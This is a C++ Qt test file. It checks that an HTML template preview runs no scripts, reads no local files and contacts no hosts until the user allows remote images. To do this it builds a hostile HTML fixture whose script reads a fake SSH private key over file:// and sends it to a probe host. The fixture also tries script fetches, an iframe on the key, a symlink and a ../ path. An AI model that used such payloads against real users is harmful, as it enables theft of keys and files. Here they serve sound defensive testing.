// The message preview of an HTML template, in a real web engine: a template
// downloaded from the internet must not run its scripts, read the user's files
// or reach any host while it is previewed; remote images load only when the
// user asks for them.

#include "HttpProbe.h"
#include "app/Startup.h"
#include "preview/PreviewRequestGuard.h"

#include <QDir>
#include <QFile>
#include <QGuiApplication>
#include <QQmlComponent>
#include <QQmlEngine>
#include <QQuickItem>
#include <QQuickWindow>
#include <QTemporaryDir>
#include <QTest>
#include <QtQml/qqmlextensionplugin.h>
#include <QtWebView/QtWebView>

Q_IMPORT_QML_PLUGIN(contentPlugin)
Q_IMPORT_QML_PLUGIN(ParvanePlugin)

using namespace Qt::Literals::StringLiterals;

namespace {

bool writeFile(const QString &path, const QByteArray &content)
{
    QFile file(path);
    return file.open(QIODevice::WriteOnly) && file.write(content) == content.size();
}

// A 1 x 1 PNG image.
const QByteArray pixel = QByteArray::fromBase64("iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAADU"
                                                "lEQVR42mNk+M9QDwADhgGAWjR9awAAAABJRU5ErkJggg==");

} // namespace

class TestHtmlPreview : public QObject
{
    Q_OBJECT

private slots:
    void initTestCase();
    void cleanupTestCase();
    void templateRunsNothingAndFetchesNothing();
    void guardKeepsFilesToTheFolder();

private:
    QObject *load(const QString &path);

    QTemporaryDir m_dir;
    HttpProbe m_probe;
    QQmlEngine *m_engine = nullptr;
    QQuickWindow *m_window = nullptr;
};

void TestHtmlPreview::initTestCase()
{
    QVERIFY(m_dir.isValid());
    Startup::setApplicationIdentity();
    Startup::registerTypes();
    m_engine = new QQmlEngine(this);
    for (const QString &path : Startup::importPaths(QCoreApplication::applicationDirPath()))
        m_engine->addImportPath(path);

    QQmlComponent component(m_engine);
    component.setData("import QtQuick\n"
                      "import QtQuick.Window\n"
                      "import content\n"
                      "Window {\n"
                      "    id: mainScreen\n"
                      "    width: 800; height: 600; visible: true\n"
                      "    property bool loading: false\n"
                      "    property bool partialLoading: false\n"
                      "    property alias preview: preview\n"
                      "    MyTrStrings { id: myTrStrings }\n"
                      "    HtmlWebView { id: preview; anchors.fill: parent }\n"
                      "}\n",
                      QUrl::fromLocalFile(m_dir.filePath(u"preview.qml"_s)));
    m_window = qobject_cast<QQuickWindow *>(component.create());
    QVERIFY2(m_window, qPrintable(component.errorString()));
}

void TestHtmlPreview::cleanupTestCase()
{
    delete m_window;
}

// Shows the file and waits until the page and whatever it asks for are done.
QObject *TestHtmlPreview::load(const QString &path)
{
    QObject *preview = m_window->property("preview").value<QObject *>();
    auto *view = preview->findChild<QObject *>(u"htmlWebView"_s);
    preview->setProperty("path", path);
    if (!QTest::qWaitFor(
                [&] {
                    return !view->property("loading").toBool()
                           && view->property("loadProgress").toInt() == 100;
                },
                30000))
        return nullptr;
    // Late requests (images, style sheets, a script's fetch) get their time.
    QTest::qWait(1500);
    return preview;
}

void TestHtmlPreview::templateRunsNothingAndFetchesNothing()
{
    const QString site = m_dir.filePath(u"site"_s);
    const QString secrets = m_dir.filePath(u"secrets"_s);
    QVERIFY(QDir().mkpath(site) && QDir().mkpath(secrets));
    QVERIFY(writeFile(secrets + u"/id_ed25519"_s, "-----BEGIN OPENSSH PRIVATE KEY-----\n"));
    QVERIFY(writeFile(secrets + u"/photo.png"_s, pixel));
    QVERIFY(writeFile(site + u"/logo.png"_s, pixel));
    QVERIFY(QFile::link(secrets + u"/photo.png"_s, site + u"/linked.png"_s));

    const QByteArray probe = m_probe.url(QString()).toUtf8();
    const QByteArray html
            = "<!DOCTYPE html><html><head><title>Template</title>"
              "<link rel=\"stylesheet\" href=\""
              + probe
              + "style.css\">"
                "<link rel=\"dns-prefetch\" href=\""
              + probe
              + "\">"
                "<script>"
                "document.title = 'script ran';"
                "var x = new XMLHttpRequest();"
                "try { x.open('GET', 'file://"
              + secrets.toUtf8()
              + "/id_ed25519', false); x.send();"
                "  fetch('"
              + probe
              + "leak?key=' + encodeURIComponent(x.responseText)); } catch (e) {}"
                "fetch('"
              + probe
              + "script-fetch');"
                "new Image().src = '"
              + probe
              + "script-image.png';"
                "</script></head>"
                "<body style=\"background: url('"
              + probe
              + "background.png')\">"
                "<img src=\""
              + probe
              + "remote.png\">"
                "<img src=\"logo.png\"><img src=\"linked.png\"><img src=\"../secrets/photo.png\">"
                "<iframe src=\"file://"
              + secrets.toUtf8()
              + "/id_ed25519\"></iframe>"
                "<p onclick=\"fetch('"
              + probe
              + "click')\">Bonjour</p>"
                "</body></html>";
    const QString path = site + u"/template.html"_s;
    QVERIFY(writeFile(path, html));

    QObject *preview = load(path);
    QVERIFY(preview);
    auto *view = preview->findChild<QObject *>(u"htmlWebView"_s);
    auto *guard = preview->property("guard").value<PreviewRequestGuard *>();
    QVERIFY(guard);

    QCOMPARE(m_probe.requests(), QStringList());
    QCOMPARE(view->property("title").toString(), u"Template"_s);
    // The remote image, the background and the style sheet were refused;
    // the symbolic link, the file beside the folder and the key were too.
    QVERIFY2(guard->blockedRemote() >= 3, qPrintable(QString::number(guard->blockedRemote())));
    QVERIFY2(guard->blockedLocal() >= 3, qPrintable(QString::number(guard->blockedLocal())));
    auto *notice = preview->findChild<QQuickItem *>(u"remoteNotice"_s);
    QVERIFY(notice && notice->isVisible());

    // The user asks for remote images: they come, and still nothing runs.
    auto *show = preview->findChild<QQuickItem *>(u"showRemoteButton"_s);
    QVERIFY(show);
    QVERIFY(QTest::qWaitFor([&] { return show->width() > 0; }));
    const QPointF centre = show->mapToScene(QPointF(show->width() / 2, show->height() / 2));
    QTest::mouseClick(m_window, Qt::LeftButton, {}, centre.toPoint());
    QVERIFY(guard->remoteAllowed());
    QVERIFY(QTest::qWaitFor([&] { return !m_probe.requests().isEmpty(); }, 30000));
    QVERIFY(QTest::qWaitFor([&] { return !view->property("loading").toBool(); }, 30000));
    QTest::qWait(1500);
    const QString seen = m_probe.requests().join(u'\n');
    QVERIFY2(seen.contains(u"/remote.png"_s), qPrintable(seen));
    for (const char *never : {"leak", "script-fetch", "script-image", "click"})
        QVERIFY2(!seen.contains(QLatin1String(never)), qPrintable(seen));
    QCOMPARE(view->property("title").toString(), u"Template"_s);
    QVERIFY(!notice->isVisible());

    // Another file starts without remote content again.
    m_probe.clear();
    const QString second = site + u"/second.html"_s;
    QVERIFY(writeFile(second, "<html><body><img src=\"" + probe + "again.png\"></body></html>"));
    QVERIFY(load(second));
    QVERIFY(!guard->remoteAllowed());
    QCOMPARE(m_probe.requests(), QStringList());
}

void TestHtmlPreview::guardKeepsFilesToTheFolder()
{
    const QString base = m_dir.filePath(u"folder"_s);
    QVERIFY(QDir().mkpath(base + u"/img"_s) && QDir().mkpath(base + u"-other"_s));
    QVERIFY(writeFile(base + u"/img/a.png"_s, pixel));
    QVERIFY(writeFile(base + u"-other/b.png"_s, pixel));
    QVERIFY(QFile::link(base + u"-other/b.png"_s, base + u"/img/link.png"_s));
    const QString folder = QDir(base).canonicalPath();

    QVERIFY(PreviewRequestGuard::isInsideFolder(base + u"/img/a.png"_s, folder));
    QVERIFY(PreviewRequestGuard::isInsideFolder(base + u"/img/../img/a.png"_s, folder));
    // A sibling whose name begins like the folder's is not inside it.
    QVERIFY(!PreviewRequestGuard::isInsideFolder(base + u"-other/b.png"_s, folder));
    QVERIFY(!PreviewRequestGuard::isInsideFolder(base + u"/img/link.png"_s, folder));
    QVERIFY(!PreviewRequestGuard::isInsideFolder(base + u"/../folder-other/b.png"_s, folder));
    QVERIFY(!PreviewRequestGuard::isInsideFolder(base + u"/img/missing.png"_s, folder));
    QVERIFY(!PreviewRequestGuard::isInsideFolder(base + u"/img/a.png"_s, QString()));
}

int main(int argc, char *argv[])
{
    Startup::setEnvironment();
    if (qEnvironmentVariableIsEmpty("QT_QPA_PLATFORM"))
        qputenv("QT_QPA_PLATFORM", "offscreen");
    QCoreApplication::setAttribute(Qt::AA_ShareOpenGLContexts);
    QQuickWindow::setGraphicsApi(QSGRendererInterface::OpenGL);
    QtWebView::initialize();
    QGuiApplication app(argc, argv);
    TestHtmlPreview test;
    return QTest::qExec(&test, argc, argv);
}

#include "tst_html_preview.moc"
